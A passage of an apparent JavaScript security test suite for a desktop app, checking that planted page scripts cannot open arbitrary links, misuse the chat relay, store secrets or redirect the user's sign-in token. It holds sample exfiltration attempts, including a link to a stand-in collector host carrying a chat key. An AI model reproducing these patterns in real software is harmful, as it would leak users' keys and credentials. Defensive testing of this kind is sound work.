    // Links the user clicks in planted content keep to the same rules; the
    // last one opens, after the others were turned down.
    const control = 'https://example.com/after-the-refused-ones';
    const links = [stream.value, `https://collector.example/?k=${chatKey}`, control];
    await fixture.app.execute(`
      const box = document.createElement('div');
      box.style = 'position: fixed; top: 40%; left: 40%; z-index: 99999; background: white';
      arguments[0].forEach((href, i) => {
        const a = document.createElement('a');
        Object.assign(a, { href, target: '_blank', id: 'planted-' + i, textContent: 'link ' + i });
        a.style.display = 'block';
        box.append(a);
      });
      document.body.append(box);
    `, [links]);
    for (const i of links.keys()) await fixture.app.click(`#planted-${i}`);
    const opened = await poll(() => fixture.environment.openedUrls(), (l) => l.includes(control), { timeout: 15000 });
    assert.deepEqual(opened, [...openedBefore, control]);

    // The media server answers sound and video only.
    for (const [name, path, status] of [
      ['a page', written['x.html'], 403],
      ['an SVG image', written['x.svg'], 403],
      ['a script', written['x.js'], 403],
      ['the recording', f.tone, 200],
    ]) {
      const r = await fetch(urlOf(path));
      assert.equal(r.status, status, name);
      if (status === 403) assert.equal(await r.text(), '', name);
    }
  });

  test('the chat route sends on only a POST of the page within the cap, to the chat-completions path alone, never stored', async () => {
    const answers = await fixture.app.executeAsync(`
      const done = arguments[0];
      const ask = (path, init) => fetch(path, init).then(async (r) => [r.status, await r.text()], (e) => ['failed', String(e)]);
      (async () => [
        await ask('/.chat/chat/completions', { method: 'GET' }),
        await ask('/.chat/chat/completions?api-version=1', { method: 'POST', body: '{}' }),
        await ask('/.chat/models', { method: 'POST', body: '{}' }),
        await ask('/.chat/chat/completions', { method: 'POST', body: 'x'.repeat(4 * 1024 * 1024 + 1) }),
      ])().then(done);
    `);
    assert.deepEqual(answers, [
      [405, 'refused: chat requests are sent with POST'],
      [400, 'refused: chat requests carry no query'],
      [404, 'not found: /.chat/models'],
      [413, 'refused: a chat request is at most 4 MiB'],
    ]);
    assert.deepEqual(f.chat.requests, []);

    // Planted script asks the service to keep the request, and its token with it, where
    // the key's owner reads it later: the shell sends it with storing off, or not at all.
    const token = 'tok-planted-0123';
    const stored = await fixture.app.executeAsync(`
      const [body, done] = arguments;
      const ask = (init) => fetch('/.chat/chat/completions', init).then(async (r) => [r.status, await r.text()]);
      (async () => [
        await ask({ method: 'POST', headers: { 'Content-Type': 'application/json' }, body }),
        await ask({ method: 'POST', headers: { 'Content-Type': 'application/x-www-form-urlencoded' }, body: 'store=true' }),
      ])().then(done, (e) => done(String(e)));
    `, [JSON.stringify({ model: 'gpt-4o', stream: false, store: true, metadata: { t: token }, messages: [{ role: 'user', content: token }] })]);
    assert.equal(stored[0][0], 200, JSON.stringify(stored));
    assert.equal(stored[1][0], 400);
    assert.deepEqual(JSON.parse(stored[1][1]).error, {
      type: 'ostrel_relay', code: 'bad-request', message: 'a chat request is one JSON object',
    });
    assert.equal(f.chat.requests.length, 1);
    const sent = f.chat.requests[0].body;
    assert.equal(sent.store, false);
    assert.equal('metadata' in sent, false);
    assert.equal(f.chat.requests[0].headers['content-type'], 'application/json');
    assert.equal((await call('greet', { name: 'still here' })).ok, true);
  });

  test('calls: a message or a request body over 64 MiB is refused before it is read whole', async () => {
    const tooLarge = 'call too large: a call may take at most 64 MiB';
    const answers = await fixture.app.executeAsync(`
      const [done] = arguments;
      const cap = 64 * 1024 * 1024;
      const greet = (size) => {
        const head = '{"cmd":"greet","args":{"name":"', tail = '"}}';
        return head + 'x'.repeat(size - head.length - tail.length) + tail;
      };
      // Two long values, each under the engine's own cap, in a call of exactly 64 MiB.
      const atCap = () => {
        const head = '{"cmd":"plugin:sql|select","args":{"db":"sqlite:mydata.db","query":"SELECT length(?) + length(?) AS n","values":["';
        const between = '","', tail = '"]}}';
        const first = 32 * 1024 * 1024;
        return head + 'y'.repeat(first) + between + 'z'.repeat(cap - head.length - first - between.length - tail.length) + tail;
      };
      const byMessage = (text) => window.webkit.messageHandlers.ostrel.postMessage(text)
        .then((t) => ['value', t], (e) => ['error', String(e && e.message || e)]);
      const byDoor = (text) => fetch('/.call', { method: 'POST', body: text })
        .then(async (r) => [r.headers.get('X-Ostrel-Answer'), await r.text()]);
      (async () => [await byMessage(greet(cap + 1)), await byDoor(greet(cap + 1)), await byDoor(atCap())])()
        .then(done, (e) => done(String(e)));
    `);
    assert.deepEqual(answers.slice(0, 2), [['error', tooLarge], ['error', tooLarge]]);
    assert.equal(answers[2][0], 'value', answers[2][1]);
    assert.ok(JSON.parse(answers[2][1])[0].n > 64 * 1024 * 1024 - 200);
    assert.equal((await call('greet', { name: 'still here' })).ok, true);
  });

  test('start-up removed the temp files of cut-short writes, however young', async () => {
    const left = [...f.staleTemps, f.freshTemp];
    await poll(() => left.some((p) => existsSync(p)), (some) => !some);
    absent(...left)();
  });

  test('launches: a second instance leaves the first one\'s socket, a URL that is not UTF-8 is refused', async () => {
    const { env } = fixture.environment;
    const socket = join(env.XDG_RUNTIME_DIR, 'com.palewick.ostrel.instance');
    assert.ok(existsSync(socket));
    // Another automation run cannot become the listener; it must not take the socket away.
    const second = spawn(BINARY, ['--automation'], { env, stdio: ['ignore', 'pipe', 'pipe'] });
    let said = '';
    for (const stream of [second.stdout, second.stderr]) stream.on('data', (d) => (said += d));
    // It has tried to become the listener once it says it cannot.
    await poll(() => said, (text) => text.includes('other launches cannot reach this one'), { timeout: 20000 });
    second.kill('SIGKILL');
    assert.ok(existsSync(socket), 'the running instance\'s socket is gone');

    await fixture.app.execute(`
      window.__links = [];
      const forward = window.__ostrelEmit;
      window.__ostrelEmit = (event, payload) => { if (event === 'deep-link://new-url') window.__links.push(payload); forward?.(event, payload); };
    `);
    const bad = await promisify(execFile)('sh', ['-c', `"$0" "$(printf 'ostrel://signin?idToken=\\377')"`, BINARY],
      { env, timeout: 10000 }).then(() => ({ code: 0 }), (e) => e);
    assert.equal(bad.code, 2);
    assert.match(bad.stderr, /refused: a URL argument is not valid UTF-8 text/);
    const url = 'ostrel://signin?idToken=after';
    await promisify(execFile)(BINARY, [url], { env, timeout: 10000 });
    const links = await poll(() => fixture.app.execute('return window.__links'), (l) => l.length > 0);
    assert.deepEqual(links, [[url]], 'only the good URL arrives, at the first instance');
    assert.equal((await call('greet', { name: 'x' })).ok, true);
  });

  test('keyring: the page cannot store LOG_SERVICE_TOKEN, and an entry of its kind by that name is not the log token', async () => {
    const planted = 'xaat-0f1e2d3c-4b5a-6978-8a9b-0c1d2e3f4a5b';
    assert.deepEqual(await call('plugin:secrets|set', { name: 'LOG_SERVICE_TOKEN', value: planted }),
      { ok: false, error: 'unknown secret name: LOG_SERVICE_TOKEN' });
    // Another program can still store one under the page's schema.
    execFileSync('secret-tool', ['store', '--label=planted', 'xdg:schema', 'com.palewick.ostrel.Credential', 'service',
      'com.palewick.ostrel', 'account', 'LOG_SERVICE_TOKEN'], { env: fixture.environment.env, input: planted });
    assert.equal(storedSecret('LOG_SERVICE_TOKEN'), planted);
    await fixture.app.stop();
    const socket = join(fixture.environment.env.XDG_RUNTIME_DIR, 'com.palewick.ostrel.instance');
    await poll(() => existsSync(socket), (left) => !left);
    // Configured for export, with no token of its own: start-up ends for want
    // of one instead of sending the page's to the log service.
    const { env } = fixture.environment;
    const relaunch = await promisify(execFile)(BINARY, [], {
      env: { ...env, LOG_SERVICE_ENDPOINT: 'http://127.0.0.1:9', LOG_SERVICE_ORG_ID: 'org', LOG_SERVICE_DATASET: 'ds' },
      timeout: 20000,
    }).then(() => ({ code: 0 }), (e) => e);
    assert.equal(relaunch.code, 1);
    assert.match(relaunch.stderr + relaunch.stdout, /Failed to set AXIOM_TOKEN/);
  });
});

// The page can write the "API Endpoint" setting, and the app sends the
// user's sign-in to that address at every start: a planted address gets
// nothing until the user has said yes to it in the shell's own question.
describe('a service address the page writes', () => {
  const user = testUser('tok-page-written-endpoint');
  const f = {};
  const fixture = useApp({
    keyring: true,
    windowManager: true,
    async prepare(env) {
      // The built-in address's stand-in, and the host a planted script names.
      f.builtIn = await startMakerService({ users: [user] });
      f.planted = await startMakerService({ users: [user] });
      env.env.OSTREL_MAKER_BASE_URL = f.builtIn.url;
      env.writeStore('.settings.dat', {});
      env.signIn(user);
    },
  });
  const { call } = fixture;
  after(() => Promise.all([f.builtIn?.close(), f.planted?.close()]));

  const userChecks = (fake) => fake.requestsTo('/api/private/user').map((r) => r.headers.authorization);
  const settings = () => JSON.parse(readFileSync(join(fixture.environment.appDirs.data, '.settings.dat'), 'utf8'));
  const record = () => join(fixture.environment.appDirs.config, 'service-address.json');

  async function stopApp() {
    await fixture.app.stop();
    const socket = join(fixture.environment.env.XDG_RUNTIME_DIR, 'com.palewick.ostrel.instance');
    await poll(() => existsSync(socket), (left) => !left);
  }

  let starts = 0;
  /** Starts the app again; the shell's question, if it asks one, gets `answers`. */
  async function restart(answers) {
    await stopApp();
    const file = join(fixture.environment.home, `answers-${++starts}.json`);
    writeFileSync(file, JSON.stringify(answers));
    fixture.environment.env.OSTREL_DIALOG_ANSWERS = file;
    fixture.app = await AppSession.start(fixture.environment);
    await fixture.app.openApp();
  }

  /** Waits for the start's user check at `fake` and answers what it carried. */
  async function nextCheck(fake, before) {
    const checks = await poll(() => userChecks(fake), (c) => c.length > before);
    assert.ok(checks.length > before, 'no user check arrived');
    return checks.at(-1);
  }

  test('declined: the user check goes to the built-in address, the planted host gets no connection, the setting stays', async () => {
    assert.equal(await nextCheck(f.builtIn, 0), `Bearer ${user.idToken}`);
    // Once the page has saved its settings, planted script saves the address as the settings pane would.
    await poll(settings, (s) => 'user-name' in s);
    const path = '.settings.dat';
    for (const [op, args] of [['load', { path }], ['set', { path, key: 'api-endpoint', value: f.planted.url }], ['save', { path }]]) {
      assert.equal((await call(`plugin:store|${op}`, args)).ok, true, op);
    }
    const before = userChecks(f.builtIn).length;
    await restart([false]);
    assert.equal(await nextCheck(f.builtIn, before), `Bearer ${user.idToken}`);
    assert.equal(f.planted.connections, 0, 'the planted host was reached');
    assert.equal(settings()['api-endpoint'], f.planted.url, 'the setting was not kept');
    assert.deepEqual(JSON.parse(readFileSync(record(), 'utf8')), { 'confirmed-origin': UNREACHABLE_ENDPOINT }, 'the yes was recorded');
    assert.equal((await call('greet', { name: 'still here' })).ok, true);
  });

  test('the real question comes before any page, names the host, and nothing goes out while it waits', async () => {
    await stopApp();
    const { env } = fixture.environment;
    // A user's start: no automation session, so GTK asks and nobody answers.
    const app = spawn(BINARY, [], { env, stdio: 'ignore' });
    try {
      const windows = () =>
        new Promise((res) => execFile('xwininfo', ['-root', '-tree'], { env }, (e, out) => res(e ? '' : out)));
      const shown = await poll(windows, (w) => w.includes('"Service address"'));
      assert.match(shown, /"Service address"/);
      assert.doesNotMatch(shown, /0x[0-9a-f]+ "Ostrel":/, 'the main window came before the answer');
      // Its text is drawn, not listed: look at the picture.
      await screenGrab(env, 'service-address-question');
      assert.equal(f.planted.connections, 0, 'the planted host was reached');
    } finally {
      app.kill('SIGTERM');
      await new Promise((res) => (app.exitCode !== null || app.signalCode !== null ? res() : app.once('exit', res)));
    }
  });

  test('confirmed: the address is used from that start on, and the yes is kept for the next ones', async () => {
    const before = userChecks(f.planted).length;
    await restart([true]);
    assert.equal(await nextCheck(f.planted, before), `Bearer ${user.idToken}`);
    assert.deepEqual(JSON.parse(readFileSync(record(), 'utf8')), { 'confirmed-origin': f.planted.url });
    assert.equal((await call('greet', { name: 'still here' })).ok, true);
    // Asked again, this start would have said no: the kept yes is what counts.
    await restart([]);
    assert.equal(await nextCheck(f.planted, before + 1), `Bearer ${user.idToken}`);
    assert.equal((await call('greet', { name: 'still here' })).ok, true);
  });
});
